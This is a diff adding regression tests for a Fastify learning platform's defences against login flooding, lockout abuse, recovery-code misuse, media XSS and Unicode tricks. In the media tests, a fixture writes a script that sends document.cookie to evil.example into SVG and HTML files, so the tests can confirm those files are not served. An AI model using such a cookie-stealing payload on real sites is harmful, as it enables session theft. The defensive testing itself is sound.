@@ -5,7 +5,10 @@ import path from 'node:path';
 import type { FastifyInstance, InjectOptions } from 'fastify';
 
 import { buildServer, type ServerOptions } from '../src/app';
+import { FailureLimiter } from '../src/auth/failureLimiter';
+import { hashPassword } from '../src/auth/passwords';
 import { DOC_VIEWER_PATH, PDFJS_PREFIX } from '../src/http/docViewer';
+import { MATHJAX_PREFIX } from '../src/http/mathJaxLibrary';
 import { API_PREFIX } from '../src/settings';
 import { ana, bruno } from './helpers';
 
@@ -113,16 +116,15 @@ describe('registration and hashing limits', () => {
     expect((await register(server, '10.0.0.1', registration(9))).statusCode).toBe(201);
   });
 
-  it('answers 503 with Retry-After when more hashes wait than the queue holds', async () => {
-    const server = await service({ hashLimit: { concurrent: 1, queued: 1 } });
+  it('answers 503 with Retry-After when the expected wait is too long, and counts nothing', async () => {
+    const server = await service({ hashLimit: { concurrent: 1, maxWaitMs: 0 } });
     const answers = await Promise.all(
       ['10.0.1.1', '10.0.1.2', '10.0.1.3'].map((from) =>
         signInFrom(server, from, ana.email, ana.password),
       ),
     );
-    expect(answers.map((answer) => answer.statusCode).sort()).toEqual([200, 200, 503]);
-    const busy = answers.find((answer) => answer.statusCode === 503)!;
-    expect(busy.headers['retry-after']).toBe('1');
+    expect(answers.map((answer) => answer.statusCode)).toEqual([200, 503, 503]);
+    expect(answers[1].headers['retry-after']).toBe('1');
     // A refused attempt was never checked: it does not count as a failure.
     for (let n = 0; n < 5; n += 1) {
       expect((await signInFrom(server, '10.0.1.3', ana.email, ana.password)).statusCode).toBe(200);
@@ -353,5 +355,330 @@ describe('recovery code check', () => {
     // Before, the check took about 1 ms without a code and 50 ms with one.
     expect(median(times.none)).toBeGreaterThan(median(times.live) / 2);
     expect(median(times.unknown)).toBeGreaterThan(median(times.live) / 2);
+  });
+});
+
+// A class of students with one password, inserted without a hash each.
+async function classOf(server: FastifyInstance, count: number, password = 'turma1234') {
+  const passwordHash = await hashPassword(password);
+  return Array.from({ length: count }, (_, n) => {
+    const email = `aluno${n}@turma.example`;
+    server.context.repos.users.insert({
+      name: `Aluno ${n}`,
+      email,
+      passwordHash,
+      phone: '(11) 90000-0000',
+      newsSubscriber: false,
+      createdAt: Date.now(),
+    });
+    return { email, password };
+  });
+}
+
+const statusesOf = (answers: { statusCode: number }[]) => answers.map((a) => a.statusCode);
+const range = (count: number) => Array.from({ length: count }, (_, n) => n);
+
+// Each row: an attack that worked before, and what answers it now.
+describe('attacks', () => {
+  it('a class behind one address all signs in at once: attempts in progress are no failures', async () => {
+    // Before: 200 students behind a school address met 429 Retry-After 900, and 503 beyond
+    // 32 waiting hashes.
+    const server = await service({ hashLimit: { concurrent: 2 } });
+    const students = await classOf(server, 60);
+    const answers = await Promise.all(
+      students.map(({ email, password }) => signInFrom(server, '10.3.0.1', email, password)),
+    );
+    expect(new Set(statusesOf(answers))).toEqual(new Set([200]));
+  });
+
+  it('a loop of right passwords from a dozen addresses leaves the others signing in', async () => {
+    // Before: the loop filled the hash queue, and 92–99 % of the others got 503.
+    const server = await service({ hashLimit: { concurrent: 2 } });
+    const students = await classOf(server, 20);
+    let looping = true;
+    let loopAnswers = 0;
+    const loop = async (from: string) => {
+      while (looping) {
+        await signInFrom(server, from, ana.email, ana.password);
+        loopAnswers += 1;
+        await new Promise((resolve) => setImmediate(resolve));
+      }
+    };
+    // Eight loops from each of the dozen addresses.
+    const loops = range(96).map((n) => loop(`10.4.0.${(n % 12) + 1}`));
+    const answers = await Promise.all(
+      students.map(({ email, password }, n) =>
+        signInFrom(server, `10.5.0.${n + 1}`, email, password),
+      ),
+    );
+    looping = false;
+    await Promise.all(loops);
+    expect(new Set(statusesOf(answers))).toEqual(new Set([200]));
+    expect(loopAnswers).toBeGreaterThan(12);
+  });
+
+  it('wrong passwords from 21 addresses slow an account down without locking its owner out', async () => {
+    // Before: 5 wrong passwords from each of 21 addresses locked Ana out for an hour, anywhere.
+    let now = Date.UTC(2025, 2, 10, 12);
+    const server = await service({ now: () => now });
+    expect((await signInFrom(server, '10.6.0.100', ana.email, ana.password)).statusCode).toBe(200);
+    for (const n of range(21)) {
+      for (let tries = 0; tries < 5; tries += 1) {
+        now += 1000;
+        const answer = await signInFrom(server, `10.6.1.${n + 1}`, ana.email, 'errada');
+        expect([401, 429]).toContain(answer.statusCode);
+      }
+    }
+    // From where she signed in before, at once; from a new address, after a bounded wait.
+    expect((await signInFrom(server, '10.6.0.100', ana.email, ana.password)).statusCode).toBe(200);
+    const elsewhere = await signInFrom(server, '10.6.9.9', ana.email, ana.password);
+    expect(elsewhere.statusCode).toBe(429);
+    const wait = Number(elsewhere.headers['retry-after']);
+    expect(wait).toBeLessThanOrEqual(15 * 60);
+    now += wait * 1000;
+    expect((await signInFrom(server, '10.6.9.9', ana.email, ana.password)).statusCode).toBe(200);
+  });
+
+  it('the delay for an account grows with each failure past the first ten', async () => {
+    let now = Date.UTC(2025, 2, 10, 12);
+    const server = await service({ now: () => now });
+    const waits: number[] = [];
+    for (const n of range(14)) {
+      const answer = await signInFrom(server, `10.7.0.${n + 1}`, bruno.email, 'errada');
+      if (answer.statusCode === 429) waits.push(Number(answer.headers['retry-after']));
+      else expect(answer.statusCode).toBe(401);
+      if (answer.statusCode === 429) {
+        now += Number(answer.headers['retry-after']) * 1000;
+        expect(
+          (await signInFrom(server, `10.7.0.${n + 1}`, bruno.email, 'errada')).statusCode,
+        ).toBe(401);
+      }
+    }
+    expect(waits).toEqual([1, 2, 4, 8]);
+  });
+
+  it('a code request from elsewhere keeps the owner’s live code, and others’ wrong codes leave it', async () => {
+    // Before: another request replaced her code; four wrong codes from other addresses blocked
+    // her right one for 15 minutes.
+    const server = await service();
+    const forgot = (from: string) =>
+      hit(server, {
+        method: 'POST',
+        url: api('/password/forgout'),
+        from,
+        body: { email: ana.email },
+      });
+    const check = (from: string, code: string) =>
+      hit(server, {
+        method: 'POST',
+        url: api('/password'),
+        from,
+        body: { email: ana.email, code },
+      });
+    expect((await forgot('10.8.0.1')).statusCode).toBe(200);
+    const code = server.context.outbox.list(ana.email)[0].code!;
+    expect((await forgot('10.8.6.6')).statusCode).toBe(200);
+    const [reminder] = server.context.outbox.list(ana.email);
+    expect(reminder.code).toBeUndefined();
+    expect(reminder.text).not.toMatch(/\d{6}/);
+
+    const wrong = code === '000000' ? '111111' : '000000';
+    for (const n of range(4)) expect((await check(`10.8.7.${n + 1}`, wrong)).statusCode).toBe(400);
+    expect((await check('10.8.0.1', code)).statusCode).toBe(200);
+  });
+
+  it('wrong codes are limited per address, whatever the e-mail', async () => {
+    const server = await service();
+    const check = (email: string) =>
+      hit(server, {
+        method: 'POST',
+        url: api('/password'),
+        from: '10.9.0.1',
+        body: { email, code: '1' },
+      });
+    const statuses = [];
+    for (const email of [
+      ana.email,
+      bruno.email,
+      'a@x.example',
+      'b@x.example',
+      'c@x.example',
+      ana.email,
+    ])
+      statuses.push((await check(email)).statusCode);
+    expect(statuses).toEqual([400, 400, 400, 400, 400, 429]);
+  });
+
+  describe('media', () => {
+    let mediaRoot: string;
+    beforeAll(() => {
+      mediaRoot = mkdtempSync(path.join(tmpdir(), 'quorvi-media-'));
+      const script = '<script>fetch("https://evil.example/?t=" + document.cookie)</script>';
+      writeFileSync(
+        path.join(mediaRoot, 'evil.svg'),
+        `<svg xmlns="http://www.w3.org/2000/svg">${script}</svg>`,
+      );
+      writeFileSync(path.join(mediaRoot, 'page.html'), script);
+      writeFileSync(path.join(mediaRoot, 'page.xhtml'), script);
+      writeFileSync(path.join(mediaRoot, 'cover.png'), 'png');
+    });
+    afterAll(() => rmSync(mediaRoot, { recursive: true, force: true }));
+
+    it.each([
+      // Before: each ran script at the app's origin.
+      ['an SVG with a script', '/media/evil.svg'],
+      ['an HTML page', '/media/page.html'],
+      ['an XHTML page', '/media/page.xhtml'],
+      ['a test page of the formula library', `${MATHJAX_PREFIX}test/index.html`],
+      ['a sample page of the formula library', `${MATHJAX_PREFIX}test/sample.html`],
+    ])('%s is not served', async (_case, url) => {
+      const server = await service({ mediaRoot });
+      expect((await hit(server, { url })).statusCode).toBe(404);
+    });
+
+    it('serves pictures as pictures, never sniffed', async () => {
+      const server = await service({ mediaRoot });
+      const answer = await hit(server, { url: '/media/cover.png' });
+      expect(answer.statusCode).toBe(200);
+      expect(answer.headers['x-content-type-options']).toBe('nosniff');
+      expect(answer.headers['content-type']).toBe('image/png');
+    });
+  });
+
+  describe('writes of one account', () => {
+    const verify = (token: string, answer: string[]) =>
+      hit(server!, {
+        method: 'POST',
+        url: api('/courses/crs-extensivo-enem/content/cnt-ext-01-03/exercises/exr-fa-05/verify'),
+        token,
+        body: { status: 'correct', answer, time: 1000 },
+      });
+    let server: FastifyInstance | undefined;
+
+    it.each<[string, number, (token: string) => ReturnType<typeof hit>]>([
+      // Before: 5,000-character messages and 50-id answers in a loop grew the database by
+      // 219 MB in 10 s.
+      [
+        'a feedback message past 5,000 characters',
+        413,
+        (token) =>
+          hit(server!, {
+            method: 'POST',
+            url: api('/user-feedback'),
+            token,
+            body: { message: 'a'.repeat(5001) },
+          }),
+      ],
+      [
+        'an answer naming one alternative 50 times',
+        400,
+        (token) => verify(token, Array(50).fill('exr-fa-05-c')),
+      ],
+      [
+        'an answer naming one alternative twice',
+        400,
+        (token) => verify(token, ['exr-fa-05-c', 'exr-fa-05-c']),
+      ],
+    ])('%s is refused with %i', async (_case, status, send) => {
+      server = await service();
+      const token = await tokenOf(server, ana.email, ana.password);
+      expect((await send(token)).statusCode).toBe(status);
+    });
+
+    it('a loop of feedback or answers is refused with 429 past the account’s share', async () => {
+      server = await service({ writeLimits: { answers: { max: 3, windowMs: 60_000 } } });
+      const token = await tokenOf(server, ana.email, ana.password);
+      const feedback = [];
+      for (const n of range(11)) {
+        feedback.push(
+          (
+            await hit(server, {
+              method: 'POST',
+              url: api('/user-feedback'),
+              token,
+              body: { message: `Oi ${n}` },
+            })
+          ).statusCode,
+        );
+      }
+      expect(feedback).toEqual([...Array(10).fill(201), 429]);
+      const answers = [];
+      for (let n = 0; n < 4; n += 1)
+        answers.push((await verify(token, ['exr-fa-05-c'])).statusCode);
+      expect(answers).toEqual([200, 200, 200, 429]);
+      // Another student's writes are her own.
+      const other = await tokenOf(server, bruno.email, bruno.password);
+      const own = await hit(server, {
+        method: 'POST',
+        url: api('/user-feedback'),
+        token: other,
+        body: { message: 'Oi' },
+      });
+      expect(own.statusCode).toBe(201);
+    });
+  });
+
+  it('a flood of 60,000 addresses costs each request constant work, in bounded memory', () => {
+    // Before: past 10,000 keys every request swept the whole map, 20 ms each at 60,000.
+    let now = 0;
+    const limiter = new FailureLimiter({ max: 5, windowMs: 15 * 60_000 }, () => now, 50_000);
+    for (const n of range(60_000)) {
+      now += 15;
+      limiter.record([`10.${n >> 16}.${(n >> 8) & 255}.${n & 255}`]);
+    }
+    const started = performance.now();
+    for (const n of range(2000)) {
+      limiter.retryAfterMs([`172.16.${n >> 8}.${n & 255}`]);
+      limiter.record([`172.16.${n >> 8}.${n & 255}`]);
+    }
+    const perRequestMs = (performance.now() - started) / 2000;
+    expect(perRequestMs).toBeLessThan(0.5);
+    // The keys written longest ago went first; the newest still count.
+    expect(limiter.count('10.0.0.0')).toBe(0);
+    expect(limiter.count('172.16.7.207')).toBe(1);
+  });
+
+  it('an IPv6 client counts as its /64, whatever address of it each try comes from', async () => {
+    const server = await service({ loginRateLimit: { address: { max: 3, windowMs: 60_000 } } });
+    for (const n of range(3)) {
+      const answer = await signInFrom(
+        server,
+        `2001:db8:1:2::${n + 1}`,
+        `x${n}@x.example`,
+        'errada',
+      );
+      expect(answer.statusCode).toBe(401);
+    }
+    expect(
+      (await signInFrom(server, '2001:db8:1:2:ffff::9', ana.email, ana.password)).statusCode,
+    ).toBe(429);
+    expect((await signInFrom(server, '2001:db8:1:3::1', ana.email, ana.password)).statusCode).toBe(
+      200,
+    );
+  });
+
+  it('an e-mail typed composed or decomposed is one account', async () => {
+    // Before: "josé" with é and with e + U+0301 made two accounts.
+    const server = await service();
+    const composed = 'jos\u00e9@x.example';
+    const decomposed = 'jose\u0301@x.example';
+    const body = (email: string) => registration(0, { email, emailConfirmation: email });
+    expect((await register(server, '10.10.0.1', body(composed))).statusCode).toBe(201);
+    expect((await register(server, '10.10.0.2', body(decomposed))).statusCode).toBe(409);
+    expect((await signInFrom(server, '10.10.0.3', decomposed, 'segredo1')).statusCode).toBe(200);
+  });
+
+  it.each([
+    ['zero-width spaces', '\u200b\u200b\u200b'],
+    ['a line separator', 'Ana\u2028Souza'],
+    ['a byte-order mark inside', 'Ana\ufeffSouza'],
+    ['Hangul fillers', '\u3164\u3164'],
+    ['no letter at all', '12345 ...'],
+  ])('a name of %s is refused', async (_case, name) => {
+    // Before: accepted, and shown as an empty or broken name.
+    const server = await service();
+    const answer = await register(server, '10.11.0.1', registration(3, { name }));
+    expect(answer.statusCode).toBe(400);
+    expect(answer.json()).toMatchObject({ field: 'name' });
   });
 });
